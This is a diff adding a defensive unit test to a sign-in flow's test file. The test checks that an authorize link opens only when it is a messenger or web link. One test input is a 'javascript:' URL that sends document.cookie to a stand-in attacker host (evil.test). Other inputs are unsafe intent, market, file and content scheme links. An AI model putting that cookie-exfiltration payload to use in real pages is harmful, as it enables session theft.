@@ -3,7 +3,7 @@ import { urlLauncher } from '@/platform/url_launcher/url_launcher';
 import type { FakeUrlLauncher } from '@/platform/url_launcher/url_launcher.fake';
 import type { PlatformSocket } from '@/platform/websocket/platform_socket';
 import { AuthRepo } from '@/store/repos/auth_repo';
-import { recordEvents, settle } from '@/store/testing/store_test_kit';
+import { recordEvents, reporter, settle } from '@/store/testing/store_test_kit';
 import { WebSocketEventMessage } from '@/velmark/src/websocket';
 
 import { failNext, type PageWorld, pageWorld, PHONE } from '../../page_test_kit';
@@ -189,9 +189,9 @@ describe('PhoneInputCubit.requestAuth', () => {
 describe('the messenger road', () => {
   const AUTHORIZE_URL = 'https://t.me/zestoria_demo_bot?start=key-1';
 
-  async function messengerStarted() {
+  async function messengerStarted(authorizeUrl = AUTHORIZE_URL) {
     const step = await phoneStep({ flashcall_auth: false, telegram_auth: true });
-    world.api.on('POST', '/users/request_auth/', { body: { success: true, authorize_url: AUTHORIZE_URL, session: { key: 'key-1' } } });
+    world.api.on('POST', '/users/request_auth/', { body: { success: true, authorize_url: authorizeUrl, session: { key: 'key-1' } } });
     step.cubit.setAuthType('telegram');
     step.cubit.setPhone('(900) 123-45-67');
     await step.cubit.requestAuth(null, step.onAuthRequested);
@@ -206,6 +206,24 @@ describe('the messenger road', () => {
     expect(sockets.map((s) => s.url)).toEqual(['wss://ws.test/ws/services/key-1']);
     expect(launcher.opened).toEqual([AUTHORIZE_URL]);
     expect(codePages).toEqual([]);
+  });
+
+  it.each([
+    ['tg://resolve?domain=zestoria_demo_bot&start=key-1', true],
+    ['javascript:fetch("https://evil.test/"+document.cookie)//key-1', false],
+    ['intent://resolve#Intent;scheme=tg;package=org.telegram;end', false],
+    ['market://details?id=org.evil', false],
+    ['file:///data/data/app/key-1', false],
+    ['content://settings/key-1', false],
+  ])('the sign-in link %s opens only when it is a messenger or web link', async (url, opens) => {
+    reporter.clear();
+    const { codePages } = await messengerStarted(url);
+    expect(launcher.opened).toEqual(opens ? [url] : []);
+    expect(sockets).toHaveLength(opens ? 1 : 0);
+    expect(codePages).toEqual([]);
+    // a refused link is reported without the session key it carries
+    expect(reporter.sent.map((r) => (r.error as Error).name)).toEqual(opens ? [] : ['LinkRefused']);
+    expect(JSON.stringify(reporter.sent.map((r) => r.error))).not.toContain('key-1');
   });
 
   it('a second request replaces the socket', async () => {
